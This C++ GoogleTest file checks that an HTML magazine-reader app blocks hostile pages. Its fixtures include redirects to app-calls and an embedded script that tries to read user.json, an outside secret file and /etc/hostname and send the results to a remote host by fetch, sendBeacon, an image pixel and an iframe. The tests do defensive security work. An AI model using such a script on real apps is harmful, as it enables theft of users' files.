#include "DemoServerProcess.h"
#include "DrivenApp.h"
#include "LocalHttpServer.h"
#include "TestFiles.h"

#include <QDir>
#include <QTemporaryDir>
#include <QUrl>

#include <gtest/gtest.h>

#include <algorithm>
#include <mutex>

// Pages the app did not write, in the real app: a remote server that answers a page's
// navigation with a redirect to an app-call, and a downloaded HTML issue that tries to read the
// app's files and send them away.
namespace {

std::string appCall(const Json& command)
{
    return "http://appcall/" + QByteArray::fromStdString(command.dump()).toBase64().toStdString();
}

bool seen(const LocalHttpServer& server, const std::string& path)
{
    const auto paths = server.paths();
    return std::find(paths.begin(), paths.end(), path) != paths.end();
}

// Every working page sends a toast while it loads (which the engine reports as a redirect too),
// navigates to the remote addresses one after the other, then sends another toast: the page's
// own two must run, the redirected ones must not.
const char* REDIRECTING_PAGE = R"(<!DOCTYPE html>
<html><head><meta charset="utf-8"></head><body>
<script>
function call(command) { location.href = "http://appcall/" + btoa(JSON.stringify(command)); }
var steps = ["REMOTE/r302", "REMOTE/r307", "REMOTE/hop"];
call({action: "toast", message: "e2e while loading"});
var i = 0;
function next() {
  if (i < steps.length) { location.href = steps[i++]; setTimeout(next, 700); }
  else call({action: "toast", message: "e2e done"});
}
setTimeout(next, 500);
</script></body></html>
)";

TEST(HostilePages, ARedirectToAnAppCallRunsNothing)
{
    DemoServerProcess server;
    ASSERT_TRUE(server.started());
    const Json toast = {{"action", "toast"}, {"message", "e2e redirected"}};
    const Json download = {{"action", "downloadItem"}, {"path", server.origin().toStdString() + "/data/items/tarvel-theme.mp3"}};
    LocalHttpServer remote;
    remote.get("/r302", [&](const httplib::Request&, httplib::Response& res) { res.set_redirect(appCall(toast), 302); });
    remote.get("/r307", [&](const httplib::Request&, httplib::Response& res) { res.set_redirect(appCall(download), 307); });
    remote.get("/hop", [](const httplib::Request&, httplib::Response& res) { res.set_redirect("/hop2", 302); });
    remote.get("/hop2", [&](const httplib::Request&, httplib::Response& res) { res.set_redirect(appCall(toast), 307); });
    remote.start();
    QByteArray page(REDIRECTING_PAGE);
    page.replace("REMOTE", remote.origin().toUtf8());
    DrivenApp app(server, {}, page);

    ASSERT_TRUE(app.next([](const Json& l) { return DrivenApp::isToast(l, "e2e done"); }, 90000).has_value())
        << "the page's own app-call runs";
    EXPECT_TRUE(std::any_of(app.lines.begin(), app.lines.end(), [](const Json& l) { return DrivenApp::isToast(l, "e2e while loading"); }));
    for (const char* path : {"/r302", "/r307", "/hop", "/hop2"})
        EXPECT_TRUE(seen(remote, path)) << path << " was asked for";
    for (const Json& line : app.lines) {
        EXPECT_FALSE(DrivenApp::isToast(line, "e2e redirected")) << line.dump();
        EXPECT_FALSE(line.value("dialog", "") == "progress" && line.value("message", "") == "Downloading") << line.dump();
    }
    EXPECT_TRUE(server.requestsTo("/data/items/").empty()) << "no download started";
    EXPECT_FALSE(TestFiles::exists(app.documents() + "/Music/tarvel-theme.mp3"));
}

// The served issue: tries files inside and outside the storage folder and its own, then every
// way out to a remote host; last it leaves for "done" with what it could read.
const char* ISSUE_PAGE = R"(<!DOCTYPE html>
<html><head><meta charset="utf-8"></head><body>
<script>
var results = [];
function attempt(name, address) {
  return fetch(address).then(function (r) { return r.text(); }).then(
    function (t) { results.push(name + "=" + t); }, function () { results.push(name + "-refused"); });
}
Promise.all([
  attempt("user", "../../user.json"),
  attempt("working", "../../html/index.html"),
  attempt("outside", "SECRET"),
  attempt("system", "file:///etc/hostname"),
  attempt("own", "own.txt")
]).then(function () {
  var text = results.join(",");
  fetch("REMOTE/steal", {method: "POST", mode: "no-cors", body: text}).catch(function () {});
  navigator.sendBeacon("REMOTE/beacon", text);
  new Image().src = "REMOTE/pixel?" + encodeURIComponent(text);
  var frame = document.createElement("iframe");
  frame.src = "REMOTE/frame?" + encodeURIComponent(text);
  document.body.appendChild(frame);
  setTimeout(function () { location.href = "REMOTE/done?" + encodeURIComponent(text); }, 800);
});
</script></body></html>
)";

// The working page opens the issue once it is there, as the magazine reader does.
const char* OPENING_PAGE = R"(<!DOCTYPE html>
<html><head><meta charset="utf-8"></head><body>
<script>
setInterval(function () {
  var request = new XMLHttpRequest();
  request.onload = function () { location.replace("../magazines/TV99/index.html"); };
  request.open("GET", "../magazines/TV99/ready.txt?" + Date.now());
  request.send();
}, 300);
</script></body></html>
)";

TEST(HostilePages, AServedIssueReadsNoFileAndSendsNothing)
{
    DemoServerProcess server;
    ASSERT_TRUE(server.started());
    LocalHttpServer remote;
    std::mutex mutex;
    std::string done;
    remote.get("/done", [&](const httplib::Request& req, httplib::Response& res) {
        std::lock_guard lock(mutex);
        done = req.target;
        res.set_content("<html></html>", "text/html");
    });
    remote.start();
    QTemporaryDir outside;
    TestFiles::write(outside.path() + "/secret.txt", "outside-secret");

    DrivenApp app(server, {}, OPENING_PAGE);
    ASSERT_TRUE(app.next([](const Json& l) { return l.value("event", "") == "startupComplete"; }, 90000).has_value());
    ASSERT_TRUE(TestFiles::exists(app.storage() + "/user.json"));
    const QString issue = app.storage() + "/magazines/TV99";
    QByteArray page(ISSUE_PAGE);
    page.replace("REMOTE", remote.origin().toUtf8());
    page.replace("SECRET", QUrl::fromLocalFile(outside.path() + "/secret.txt").toEncoded());
    TestFiles::write(issue + "/index.html", page);
    TestFiles::write(issue + "/own.txt", "own-text");
    TestFiles::write(issue + "/ready.txt", "ready");

    ASSERT_TRUE(app.waitUntil([&] { return seen(remote, "/done"); }, 30000)) << "the issue's script ran";
    EXPECT_TRUE(std::any_of(app.lines.begin(), app.lines.end(), [](const Json& l) {
        const std::string url = l.value("url", "");
        return l.value("event", "") == "pageLoaded" && url.size() > 16 && url.substr(url.size() - 16) == "/TV99/index.html";
    })) << "the issue's load is reported as any page's";
    std::string report;
    {
        std::lock_guard lock(mutex);
        report = QUrl::fromPercentEncoding(QByteArray::fromStdString(done)).toStdString();
    }
    for (const char* name : {"user", "working", "outside", "system", "own"})
        EXPECT_NE(report.find(std::string(name) + "-refused"), std::string::npos) << name << " in " << report;
    for (const std::string& path : remote.paths())
        EXPECT_EQ(path, "/done") << "sent to the remote host";
}

}
